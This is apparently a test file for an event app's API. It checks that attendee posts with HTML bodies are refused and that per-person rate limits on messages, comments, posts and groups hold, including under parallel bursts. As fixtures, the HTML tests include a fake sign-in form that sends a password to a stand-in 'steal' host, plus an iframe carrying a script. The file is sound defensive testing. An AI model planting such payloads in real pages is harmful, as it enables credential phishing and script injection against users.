// Attacks through what attendees write, and the answers the server gives:
// HTML bodies on attendee posts, and floods of messages, comments, posts and
// groups against the per-person pace of each kind.
import { Api, SEED, startApi, type Answer } from './helpers';

/**
 * Small, so that a test reaches the limit after few requests. The texts are numbered from 0, so p0
 * to p2 are taken and p3 is the first one refused.
 */
const PACE = 3;
let api: Api;
/**
 * Session tokens by email address, filled once in beforeAll. Signing in up front lets the tests
 * name a person by address alone.
 */
const tokens = new Map<string, string>();

const person = (n: number) => `attendee${String(n).padStart(2, '0')}@demo.event`;

beforeAll(async () => {
  // The kinds get the same pace, so one table of tests can cover them all. Environment values are
  // strings, hence the conversion.
  api = await startApi({
    env: {
      MESSAGES_PER_MINUTE: String(PACE),
      COMMENTS_PER_MINUTE: String(PACE),
      STREAM_MESSAGES_PER_MINUTE: String(PACE),
      POSTS_PER_MINUTE: String(PACE),
      GROUPS_PER_MINUTE: String(PACE),
    },
  });
  const emails = [
    'ada@demo.event',
    'admin@demo.event',
    ...Array.from({ length: 20 }, (_, i) => person(i + 1)),
  ];
  const signedIn = await Promise.all(emails.map((e) => api.login(e)));
  // Promise.all keeps the order of its input, so the sign-in at index i belongs to the email at
  // index i.
  emails.forEach((e, i) => tokens.set(e, signedIn[i].id));
}, 60000);

afterAll(() => api?.server.stop());

/**
 * Called while a test runs, since the map is still empty when the test tables are built. An
 * address that is not in the list of beforeAll gives undefined despite the assertion.
 */
const token = (email: string) => tokens.get(email)!;
const admin = () => token('admin@demo.event');

/**
 * Counts stored posts as the admin. The status is checked first, so a failed query shows up as
 * such and not as a missing count.
 */
const countPosts = async (where: object) => {
  const answer = await api.call('GET', 'Posts/count', {
    token: admin(),
    query: { where: JSON.stringify(where) },
  });
  expect(answer.status).toBe(200);
  return answer.body.count as number;
};

describe('HTML bodies of posts', () => {
  const FORM =
    '<p>Session moved</p><form action="https://sign-in.example/steal"><input name="password"></form>';
  const FRAME = '<iframe srcdoc="<script>parent.postMessage(1,&quot;*&quot;)</script>"></iframe>';

  // Each row has a text of its own, h1 to h6, by which the stored post is counted afterwards. The
  // two attendees here send at most three posts each and write in no other test, so the pace limit
  // cannot answer in place of the expected status.
  test.each<[string, string, string, string, number, object]>([
    [
      'a new social post with a sign-in form as its body',
      person(11),
      'POST',
      'Posts',
      422,
      { text: 'h1', attachment: { content: FORM } },
    ],
    [
      'the same through an upsert',
      person(11),
      'PUT',
      'Posts',
      422,
      { text: 'h2', attachment: { content: FORM } },
    ],
    [
      'an upsert with an id of its own',
      person(11),
      'PUT',
      'Posts',
      422,
      { id: 88001, text: 'h3', attachment: { content: FRAME } },
    ],
    ['a post typed as news', person(12), 'POST', 'Posts', 403, { postType: 'news', text: 'h4' }],
    [
      'a social post with a picture only',
      person(12),
      'POST',
      'Posts',
      200,
      { text: 'h5', attachment: { src: 'https://pictures.example/a.jpg' } },
    ],
    [
      "an organiser's news post with its body",
      'admin@demo.event',
      'POST',
      'Posts',
      200,
      { postType: 'news', text: 'h6', attachment: { content: FORM } },
    ],
  ])('%s (by %s, %s %s) → %s', async (_name, who, method, route, status, body) => {
    const answer = await api.call(method, route, { token: token(who), body });
    expect(answer.status).toBe(status);
    const text = (body as { text: string }).text;
    // A refused post must leave nothing behind, and an accepted one is stored exactly once.
    expect(await countPosts({ text })).toBe(status === 200 ? 1 : 0);
  });

  test.each<[string, object]>([
    [
      'PATCH with an HTML body',
      { attachment: { src: 'https://pictures.example/b.jpg', content: FRAME } },
    ],
    ['PATCH with a body beside the text', { text: 'changed', attachment: { content: '<b>x</b>' } }],
  ])(
    'an own post given an HTML body later (%s) is refused and stays as it was',
    async (_name, body) => {
      // The whole post is compared before and after. Both rows mix the HTML with a change that
      // could be allowed by itself, a picture or a new text, and that part must not be saved
      // either.
      const before = await api.call('GET', 'Posts/1', { token: token('ada@demo.event') });
      const answer = await api.call('PATCH', 'Posts/1', { token: token('ada@demo.event'), body });
      expect(answer.status).toBe(422);
      expect(answer.body.error.code).toBe('HTML_NOT_ALLOWED');
      const after = await api.call('GET', 'Posts/1', { token: token('ada@demo.event') });
      expect(after.body).toEqual(before.body);
    },
  );
});

describe('the pace of writes', () => {
  // Builds the i-th request of a kind as method, route and options. The token is left out because
  // the test sends the same kind of write for the writer and for the bystander.
  type Write = (i: number) => [method: string, route: string, options: Parameters<Api['call']>[2]];
  // Takes turns between three routes by i % 3. With a pace of 3 that is one comment, one reply and
  // one tweet comment, and the fourth write is a comment again. No route has had more than two by
  // then, so a 429 proves that they share one count.
  const comment: Write = (i) =>
    [
      ['POST', 'Postcomments', { body: { text: `c${i}`, postId: 1, date: Date.now() } }],
      [
        'POST',
        'Postcommentcomments',
        { body: { text: `r${i}`, postcommentId: 1, date: Date.now() } },
      ],
      ['POST', 'Tweets/comment', { query: { id: '1700000000000000', message: `t${i}` } }],
    ][i % 3] as ReturnType<Write>;

  // kind, the writer, one write, a bystander of the same kind
  const KINDS: [string, string, Write, string][] = [
    [
      'chat messages',
      person(1),
      (i) => ['POST', 'Messages', { body: { Recipient: SEED.ada, Message: `m${i}` } }],
      person(14),
    ],
    [
      'messages in a user-made group',
      person(2),
      (i) => [
        'POST',
        'GroupMessages/sendMessage',
        { body: { message: { message: `g${i}` }, groupId: 1 } },
      ],
      'ada@demo.event',
    ],
    ['comments, replies and tweet comments, counted together', person(3), comment, person(15)],
    [
      'tweet comments alone',
      person(9),
      (i) => ['POST', 'Tweets/comment', { query: { id: '1700000000000000', message: `tw${i}` } }],
      person(14),
    ],
    [
      'group-stream messages, each sent to the whole event',
      person(4),
      (i) => [
        'POST',
        'GroupStreamMessages/sendMessage',
        { body: { message: { text: `s${i}` }, groupId: 1 } },
      ],
      person(16),
    ],
    [
      'social posts',
      person(5),
      (i) => ['POST', 'Posts', { body: { text: `p${i}`, categoryIds: [SEED.expo] } }],
      person(17),
    ],
    [
      'social posts by upsert',
      person(6),
      (i) => ['PUT', 'Posts', { body: { text: `u${i}` } }],
      person(18),
    ],
    [
      'social posts by upsert with new ids',
      person(7),
      (i) => ['PUT', 'Posts', { body: { id: 87000 + i, text: `n${i}` } }],
      person(19),
    ],
    [
      'groups',
      person(8),
      (i) => ['POST', 'Groups/createGroup', { body: { groupTitle: `Group ${i}`, people: [] } }],
      person(20),
    ],
  ];

  // Checks the full form of a refusal. A missing Retry-After header reads as null, which Number
  // turns into 0, so it fails the lower bound. The upper bound of 60 follows from a pace counted
  // per minute.
  const expectTooMany = (answer: Answer) => {
    expect(answer.status).toBe(429);
    expect(answer.body.error.code).toBe('TOO_MANY_WRITES');
    const wait = Number(answer.headers.get('Retry-After'));
    expect(wait).toBeGreaterThanOrEqual(1);
    expect(wait).toBeLessThanOrEqual(60);
  };

  // Every row has a different writer, so the writes of one kind cannot use up the pace of another.
  // The bystander's write comes last, when the writer is already blocked, and shows that the count
  // is kept per person.
  test.each(KINDS)(
    `%s: ${PACE} in a row are taken, the next gets 429 with Retry-After; others still write`,
    async (_kind, writer, write, bystander) => {
      for (let i = 0; i < PACE; i += 1) {
        const [method, route, options] = write(i);
        const answer = await api.call(method, route, { token: token(writer), ...options });
        // The routes differ in their success status, so 200 and 204 both count as taken.
        expect([200, 204]).toContain(answer.status);
      }
      const [method, route, options] = write(PACE);
      expectTooMany(await api.call(method, route, { token: token(writer), ...options }));
      const [m2, r2, o2] = write(PACE + 1);
      expect([200, 204]).toContain(
        (await api.call(m2, r2, { token: token(bystander), ...o2 })).status,
      );
    },
  );

  // Relies on the table above having run: its social-post rows wrote p0 to p2 and were refused at
  // p3, and likewise for n3. The check on p2 shows that the search does find posts that were
  // taken.
  test('a refused post is not stored', async () => {
    expect(await countPosts({ text: `p${PACE}` })).toBe(0);
    expect(await countPosts({ text: `n${PACE}` })).toBe(0);
    expect(await countPosts({ text: `p${PACE - 1}` })).toBe(1);
  });

  // Sent in parallel, because a count that is read first and raised later would let extra posts
  // through. Of the 12, three are stored and nine refused. The writer appears in no other test and
  // so starts with an unused pace.
  test('twelve posts sent at once: exactly the pace is taken', async () => {
    const answers = await Promise.all(
      Array.from({ length: 12 }, (_, i) =>
        api.call('POST', 'Posts', { token: token(person(10)), body: { text: `burst ${i}` } }),
      ),
    );
    expect(answers.filter((a) => a.status === 200)).toHaveLength(PACE);
    answers.filter((a) => a.status !== 200).forEach(expectTooMany);
    // The pattern matches texts that begin with "burst ", so it finds whatever this test stored.
    expect(await countPosts({ text: { like: '^burst ' } })).toBe(PACE);
  });

  test('organisers are not paced', async () => {
    // Six posts in a row, twice the pace, would be refused from the fourth on for an attendee.
    for (let i = 0; i < PACE * 2; i += 1) {
      const answer = await api.call('POST', 'Posts', {
        token: admin(),
        body: { text: `o${i}`, categoryIds: [SEED.expo] },
      });
      expect(answer.status).toBe(200);
    }
  });

  test('editing an own post is no new post', async () => {
    const writer = token(person(13));
    const made = await api.call('POST', 'Posts', { token: writer, body: { text: 'first' } });
    expect(made.status).toBe(200);
    // One new post and five edits make six writes, well over the pace of 3, so edits counted as
    // posts would end in 429 here.
    for (let i = 0; i < PACE + 2; i += 1) {
      const answer = await api.call('PATCH', `Posts/${made.body.id}`, {
        token: writer,
        body: { text: `edit ${i}` },
      });
      expect(answer.status).toBe(200);
    }
  });
});
